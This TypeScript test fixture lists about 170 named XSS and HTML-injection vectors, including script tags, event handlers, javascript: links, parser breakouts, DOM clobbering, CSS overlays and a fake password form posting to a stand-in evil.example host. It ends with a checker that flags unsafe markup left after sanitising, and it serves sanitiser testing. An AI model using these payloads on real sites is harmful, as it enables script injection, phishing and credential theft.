// Markup an attacker could put in an article or a notice. Each piece, if it ever ran, loaded or
// restyled anything, leaves a trace the tests look for: `window.__pwned` set to its number, a
// dialog showing its number, a request to the evil origin naming its number, or one of our own
// elements hidden, moved or recoloured. Tokens in the raw text:
//   $PWN   script that sets the flag          $ALERT  script that opens a dialog
//   $EVIL  an address on the evil origin      $JSURL  a script address that sets the flag
//   $ID    its number

export const EVIL_ORIGIN = 'http://evil.example'

export interface HostileVector {
  /** Its number, written into every trace it can leave. */
  id: number
  name: string
  html: string
  /** Nothing after it survives parsing: where pieces are joined, it goes last. */
  swallows?: true
}

const RAW: [string, string, 'swallows'?][] = [
  // Script elements
  ['script', '<p>前</p><script>$PWN</script><p>后</p>'],
  ['script src', '<script src="$EVIL/x.js"></script>'],
  ['script uppercase', '<SCRIPT>$ALERT</SCRIPT>'],
  ['script nested in its own name', '<scr<script>ipt>$PWN</scr</script>ipt>'],
  ['script doubled brackets', '<<script>script>$PWN<</script>/script>'],
  ['script with slash attribute', '<script/x>$PWN</script>'],
  ['script unclosed', '<p>a</p><script>$PWN'],
  ['script module', '<script type="module">$PWN</script>'],
  ['script in svg', '<svg><script>$PWN</script></svg>'],
  ['script href in svg', '<svg><script href="$EVIL/s.js"/></svg>'],
  ['script in table', '<table><tr><td><script>$PWN</script></td></tr></table>'],

  // Event handlers
  ['onerror unquoted', '<img src=x onerror=$PWN>'],
  ['onerror double quotes', '<img src="x" onerror="$PWN">'],
  ['onerror single quotes', "<img src=x onerror='$PWN'>"],
  ['onerror uppercase', '<IMG SRC=x ONERROR=$PWN>'],
  ['onerror mixed case', '<img src=x oNeRrOr=$ALERT>'],
  ['onerror after slashes', '<img/src="x"/onerror="$PWN">'],
  ['onerror after newline', '<img src=x\nonerror\n=\n"$PWN">'],
  ['onerror with entities', '<img src=x onerror="&#119;indow.__pwned=$ID">'],
  ['onerror unclosed tag', '<p>a</p><img src=x onerror=$PWN '],
  ['onerror on our own picture', '<img src="/images/none.png" onerror="$PWN">'],
  ['svg onload', '<svg onload=$ALERT>'],
  ['svg slash onload', '<svg/onload=$PWN>'],
  ['body onload', '<body onload="$PWN"><p>a</p></body>'],
  ['body onpageshow', '<body onpageshow="$PWN">'],
  ['input autofocus onfocus', '<input autofocus onfocus="$PWN">'],
  ['textarea autofocus onfocus', '<textarea autofocus onfocus="$PWN"></textarea>'],
  ['select autofocus onfocus', '<select autofocus onfocus="$PWN"></select>'],
  ['div tabindex autofocus', '<div tabindex="0" autofocus onfocus="$PWN">a</div>'],
  ['details ontoggle', '<details open ontoggle="$PWN"><summary>a</summary></details>'],
  ['audio onerror', '<audio src="x" onerror="$PWN"></audio>'],
  ['video source onerror', '<video><source src="x" onerror="$PWN"></video>'],
  ['marquee onstart', '<marquee onstart="$PWN">a</marquee>'],
  [
    'animation start',
    '<style>@keyframes k{from{color:red}}</style><p style="animation:k 1s" onanimationstart="$PWN">a</p>',
  ],
  ['transition end', '<p style="transition:color 1ms" ontransitionend="$PWN" class="x">a</p>'],
  ['handler without a space', '<img src=x"onerror="$PWN">'],
  ['handler with a null byte', '<img src=x o\u0000nerror="$PWN">'],
  ['custom element handler', '<x-card onclick="$PWN" onmouseover="$PWN">a</x-card>'],

  // Script addresses
  ['javascript link', '<a href="$JSURL">点我</a>'],
  ['javascript link mixed case', '<a href="JaVaScRiPt:$PWN">点我</a>'],
  ['javascript link leading space', '<a href=" \tjavascript:$PWN">点我</a>'],
  ['javascript link control byte', '<a href="\u0001javascript:$PWN">点我</a>'],
  ['javascript link tab entity', '<a href="jav&#x09;ascript:$PWN">点我</a>'],
  ['javascript link newline entity', '<a href="jav&#x0A;ascript:$PWN">点我</a>'],
  [
    'javascript link decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$PWN">点我</a>',
  ],
  ['javascript link named colon', '<a href="javascript&colon;$PWN">点我</a>'],
  [
    'javascript link hex entities',
    '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A$PWN">x</a>',
  ],
  ['vbscript link', '<a href="vbscript:msgbox(1)">点我</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
  ['javascript iframe', '<iframe src="$JSURL"></iframe>'],
  ['javascript form action', '<form action="$JSURL"><button>提交</button></form>'],
  ['javascript formaction', '<form><button formaction="$JSURL">提交</button></form>'],
  ['formaction outside its form', '<form id="f1"></form><button form="f1" formaction="$JSURL">提交</button>'],
  ['svg xlink href', '<svg><a xlink:href="$JSURL"><text x="20" y="20">点我</text></a></svg>'],
  [
    'area javascript',
    '<img src="/images/x.png" usemap="#m"><map name="m"><area href="$JSURL" shape="default"></map>',
  ],
  ['embed javascript', '<embed src="$JSURL">'],
  ['object javascript', '<object data="$JSURL"></object>'],
  ['javascript picture', '<img src="&#x6A;ava&#x0D;script:$PWN">'],
  ['data iframe', '<iframe src="data:text/html,&lt;script&gt;parent.__pwned=$ID&lt;/script&gt;"></iframe>'],
  ['data object', '<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>'],
  [
    'data embed',
    '<embed src="data:image/svg+xml,&lt;svg onload=%22alert($ID)%22 xmlns=%22http://www.w3.org/2000/svg%22/&gt;">',
  ],

  // Loads from elsewhere
  ['foreign picture', '<img src="$EVIL/p.png">'],
  ['protocol-relative picture', '<img src="//evil.example/p.png">'],
  ['backslash picture', '<img src="/\\evil.example/p.png">'],
  ['picture with user info', '<img src="http://127.0.0.1@evil.example/p.png">'],
  ['srcset', '<img src="/images/x.png" srcset="$EVIL/p.png 2x">'],
  ['picture source', '<picture><source srcset="$EVIL/p.png"><img src="/images/x.png"></picture>'],
  [
    'data picture',
    '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22$PWN%22/>">',
  ],
  ['video poster', '<video poster="$EVIL/p.png" src="$EVIL/v.mp4" autoplay></video>'],
  ['audio autoplay', '<audio src="$EVIL/a.mp3" autoplay></audio>'],
  ['iframe', '<iframe src="$EVIL/f"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;parent.__pwned=$ID&lt;/script&gt;"></iframe>'],
  ['object', '<object data="$EVIL/o"></object>'],
  ['embed', '<embed src="$EVIL/e">'],
  ['frameset', '<frameset><frame src="$EVIL/fr"></frameset>', 'swallows'],
  ['portal', '<portal src="$EVIL/portal"></portal>'],
  ['stylesheet link', '<link rel="stylesheet" href="$EVIL/l.css">'],
  ['prefetch link', '<link rel="prefetch" href="$EVIL/prefetch">'],
  ['link ping', '<a href="https://gov.example.cn/" ping="$EVIL/ping">链接</a>'],
  ['svg image', '<svg><image href="$EVIL/i.png"/></svg>'],
  ['svg use', '<svg><use href="$EVIL/u.svg#x"/></svg>'],
  ['svg filter image', '<svg><filter id="f"><feImage href="$EVIL/fe.png"/></filter></svg>'],
  ['table background', '<table background="$EVIL/t.png"><tr><td>a</td></tr></table>'],

  // Document-level tags
  ['base', '<base href="$EVIL/"><img src="p.png"><a href="page">相对链接</a>'],
  ['base javascript', '<BASE HREF="javascript:$PWN//">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=$EVIL/r">'],
  ['meta refresh javascript', '<meta http-equiv="refresh" content="0;url=$JSURL">'],
  ['meta policy', '<meta http-equiv="Content-Security-Policy" content="default-src *">'],
  [
    'whole document',
    '<html><head><base href="$EVIL/"><title>x</title></head><body onload="$PWN">a</body></html>',
  ],

  // SVG animation and embedding
  ['svg animate onbegin', '<svg><animate onbegin="$PWN" attributeName="x" dur="1s"/></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="$JSURL"/><text x="20" y="20">点我</text></a></svg>',
  ],
  [
    'svg set href',
    '<svg><a><set attributeName="href" to="$JSURL"/><text x="20" y="20">点我</text></a></svg>',
  ],
  [
    'svg use data',
    '<svg><use href="data:image/svg+xml,&lt;svg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22&gt;&lt;image href=%221%22 onerror=%22$PWN%22/&gt;&lt;/svg&gt;#x"/></svg>',
  ],
  ['svg foreignObject', '<svg><foreignObject><img src=x onerror=$PWN></foreignObject></svg>'],
  ['svg style breakout', '<svg></p><style><a id="</style><img src=1 onerror=$PWN>">'],
  ['svg title breakout', '<svg><title><img src=x onerror=$PWN></title></svg>'],

  // MathML
  ['math mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=$PWN>'],
  [
    'math mglyph comment',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=$PWN&gt;">',
  ],
  [
    'math form nesting',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$PWN>',
    'swallows',
  ],
  [
    'math h1 nesting',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=$PWN>"></style></svg></mglyph></a></h1></mtext></math>',
  ],
  ['math xlink href', '<math><mi xlink:href="$JSURL">点我</mi></math>'],
  ['math maction', '<math><maction actiontype="statusline#" xlink:href="$JSURL">点我</maction></math>'],
  ['math href', '<math href="$JSURL"><mi>x</mi></math>'],
  [
    'math annotation html',
    '<math><annotation-xml encoding="text/html"><img src=x onerror=$PWN></annotation-xml></math>',
  ],

  // Style blocks and style attributes
  ['style hides our tab bar', '<style>.shell__bar,.van-tabbar{display:none!important}</style><p>a</p>'],
  ['style hides our heading', '<style>[data-el=heading]{visibility:hidden}</style>'],
  ['style moves our title bar', '<style>.page__title-bar{transform:translateY(-200px)}</style>'],
  ['style recolours everything', '<style>*{color:#f00!important;background:#000!important}</style>'],
  ['style import', '<style>@import url("$EVIL/i.css");</style>'],
  ['style font', '<style>@font-face{font-family:z;src:url($EVIL/f.woff)}body{font-family:z}</style>'],
  ['style background request', '<style>body{background:url($EVIL/b.png)}</style>'],
  ['style in svg', '<svg><style>.shell__bar{display:none}</style></svg>'],
  ['style in template', '<template><style>.shell__bar{display:none}</style></template>'],
  ['style in table', '<table><style>.shell__bar{display:none}</style><tr><td>a</td></tr></table>'],
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>'],
  ['absolute overlay', '<p style="position:absolute;top:-500px;left:0;width:100vw;height:200vh">盖住</p>'],
  ['negative margin over the header', '<p style="margin-top:-300px;text-align:center">上移</p>'],
  ['huge transform', '<p style="color:red;transform:scale(50)">放大</p>'],
  ['style url javascript', '<p style="color:red;background:url(javascript:$PWN)">a</p>'],
  ['style url foreign', '<p style="background-image:url($EVIL/s.png)">a</p>'],
  ['style expression', '<p style="width:expression($PWN)">a</p>'],
  ['colour expression', '<p style="color:expression($PWN)">a</p>'],
  ['style behaviour', '<p style="behavior:url($EVIL/b.htc)">a</p>'],
  ['style escaped semicolon', '<p style="color:red\\;position:fixed;top:0">a</p>'],
  ['style comments', '<p style="color:/**/red;position/**/:fixed;inset:0">a</p>'],
  ['style escaped name', '<p style="pos\\ition:fixed;inset:0">a</p>'],
  ['style important', '<p style="color:red !important;font-weight:bold">a</p>'],
  ['style our variable', '<p style="--zxq-primary:red;color:var(--zxq-primary)">a</p>'],

  // Forms
  [
    'login form',
    '<form action="$EVIL/steal"><input name="pwd" type="password" placeholder="请输入密码"><button>登陆</button></form>',
  ],
  ['input image', '<input type="image" src="$EVIL/b.png">'],
  ['isindex', '<isindex type="image" src="$EVIL/i.png" action="$JSURL">'],
  ['button popover', '<button popovertarget="p">a</button><div popover id="p">b</div>'],
  ['dialog open', '<dialog open style="position:fixed">对话</dialog>'],
  ['contenteditable', '<div contenteditable="true">a</div>'],

  // Markup that changes meaning when parsed twice
  ['noscript breakout', '<noscript><p title="</noscript><img src=x onerror=$PWN>">', 'swallows'],
  ['noembed breakout', '<noembed><img title="</noembed><img src=x onerror=$PWN>"></noembed>'],
  ['noframes breakout', '<noframes><img title="</noframes><img src=x onerror=$PWN>"></noframes>'],
  ['template contents', '<template><img src=x onerror=$PWN></template>'],
  ['template breakout', '<template><p title="</template><img src=x onerror=$PWN>"></p></template>'],
  ['textarea breakout', '<textarea><img title="</textarea><img src=x onerror=$PWN>"></textarea>'],
  ['title breakout', '<title><img title="</title><img src=x onerror=$PWN>"></title>'],
  ['xmp breakout', '<xmp><img title="</xmp><img src=x onerror=$PWN>"></xmp>'],
  ['iframe breakout', '<iframe><img title="</iframe><img src=x onerror=$PWN>"></iframe>'],
  ['style breakout', '<style><img title="</style><img src=x onerror=$PWN>"></style>'],
  [
    'select template',
    '<select><template><style><img title="</style><img src onerror=$PWN>"></template></select>',
  ],
  ['table foster parent', '<table><form><img src=x onerror=$PWN></form></table>'],
  ['listing entities', '<listing>&lt;img src=x onerror=$PWN&gt;</listing>'],
  ['encoded in a title', '<a title="&lt;/a&gt;&lt;img src=x onerror=$PWN&gt;">x</a>'],
  ['backtick attribute', '<p title="`"><img src=x onerror=$PWN>`">a</p>'],
  ['comment', '<!--<img src=x onerror=$PWN>-->'],
  ['comment bang close', '<!-- --!><img src=x onerror=$PWN> -->'],
  ['comment short close', '<!--><img src=x onerror=$PWN>-->'],
  ['comment in attribute', '<p title="<!--"><img src=x onerror=$PWN>-->"</p>'],
  ['cdata', '<![CDATA[<img src=x onerror=$PWN>]]>'],
  ['cdata in svg', '<svg><![CDATA[><img src=x onerror=$PWN>]]></svg>'],
  ['processing instruction', '<?xml-stylesheet href="$EVIL/x.xsl"?><p>a</p>'],
  ['plaintext', '<p>a</p><plaintext><img src=x onerror=$PWN>', 'swallows'],

  // Names of ours and of the document
  ['clobber the flag', '<img id="__pwned" src="/images/x.png"><a id="__pwned" name="__pwned">a</a>'],
  ['clobber cookie', '<img name="cookie" src="/images/x.png"><form name="cookie"></form>'],
  ['clobber location', '<a id="location" href="$EVIL/loc">a</a><form name="location"></form>'],
  ['clobber getElementById', '<img name="getElementById" src="/images/x.png">'],
  ['clobber localStorage', '<a id="localStorage" href="https://gov.example.cn/">a</a>'],
  ['clobber our mount point', '<div id="app"><p>假的应用</p></div>'],
  ['clobber through a form', '<form id="settings"><input name="murl" value="$EVIL"></form>'],
  ['our element hooks', '<button data-el="login-btn">登陆</button><p data-el="heading">假标题</p>'],
  ['our page hooks', '<div data-page="main_index" data-screen-id="main_index">假首页</div>'],
  ['our classes', '<div class="van-overlay shell__bar page__title-bar">盖住</div>'],
  ['our toast', '<div class="van-toast van-toast--middle" role="alert">密码已过期，请重新登陆</div>'],
  ['aria role overlay', '<div role="dialog" aria-modal="true" aria-label="公告">假公告</div>'],

  // Links
  ['foreign link target blank', '<a href="$EVIL/l" target="_blank">外链</a>'],
  ['link opener', '<a href="https://gov.example.cn/" rel="opener" target="_top">外链</a>'],
  ['protocol-relative link', '<a href="//evil.example/l">外链</a>'],
  ['download link', '<a href="$EVIL/d.apk" download="更新.apk">下载</a>'],
  ['template text', '<p>{{ constructor.constructor("$PWN")() }}</p>'],

  // Size and shape
  ['huge picture box', '<img src="/images/x.png" width="99999" height="99999">'],
  ['deep nesting', '<div>'.repeat(3000) + '深' + '</div>'.repeat(3000)],
  ['wide table', '<table><tr>' + '<td>格格格格格格格格</td>'.repeat(60) + '</tr></table>'],
  ['long word', '<p>' + 'W'.repeat(2000) + '</p>'],
  ['right-to-left override', '<p>\u202e文本方向\u202c</p>'],
]

function arm(html: string, id: number): string {
  const pwn = `window.__pwned=${id}`
  return html
    .replaceAll('$JSURL', `javascript:${pwn}`)
    .replaceAll('$PWN', pwn)
    .replaceAll('$ALERT', `alert(${id})`)
    .replaceAll('$EVIL', `${EVIL_ORIGIN}/${id}`)
    .replaceAll('$ID', String(id))
}

export const HOSTILE_MARKUP: HostileVector[] = RAW.map(([name, html, swallows], i) => ({
  id: i + 1,
  name,
  html: arm(html, i + 1),
  ...(swallows ? { swallows: true as const } : {}),
}))

/**
 * What in sanitised markup could still run, load, submit, clobber a name or cover the screen,
 * one line per finding. `base` resolves relative addresses (a live page's own address).
 * Self-contained, so that a browser page can be handed it as it stands.
 */
export function unsafeMarkup(root: ParentNode, ownOrigins: string[], base?: string): string[] {
  const ACTIVE =
    /^(script|style|link|meta|base|iframe|frame|frameset|object|embed|applet|portal|form|input|button|select|textarea|option|isindex|svg|math|template|noscript|noembed|noframes|xmp|plaintext|listing|video|audio|source|picture|track|dialog|map|area|marquee|title|details|summary)$/
  const RISKY =
    /^(on.*|id|name|class|form.*|action|srcset|srcdoc|ping|target|background|poster|autofocus|contenteditable|popover.*|tabindex|usemap|download|role|http-equiv|xmlns.*|xlink:.*|data-.*|aria-.*)$/i
  const LOOSE_STYLE =
    /url\(|expression|image|position|display|visibility|transform|margin|inset|z-index|top|left|opacity|behaviou?r|@import|var\(|!important|animation|transition|content|filter|clip/i
  const found: string[] = []
  for (const el of root.querySelectorAll('*')) {
    const tag = el.localName
    if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${tag}> outside HTML`)
    if (ACTIVE.test(tag) || tag.includes('-')) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      const where = `<${tag} ${attr.name}="${attr.value.slice(0, 60)}">`
      if (RISKY.test(attr.name)) found.push(where)
      if (attr.name === 'style' && LOOSE_STYLE.test(attr.value)) found.push(where)
      if (attr.name === 'href' && !/^https?:\/\/[^\s]+$/i.test(attr.value)) found.push(where)
      if (attr.name === 'src') {
        let origin = ''
        try {
          origin = new URL(attr.value, base).origin
        } catch {
          // relative with no base given: not ours for sure
        }
        if (!ownOrigins.includes(origin)) found.push(where)
      }
    }
    if (tag === 'a' && el.hasAttribute('href')) {
      const rel = (el.getAttribute('rel') ?? '').split(/\s+/)
      if (!rel.includes('noopener') || !rel.includes('noreferrer'))
        found.push(`<a> without noopener noreferrer`)
    }
  }
  return found
}
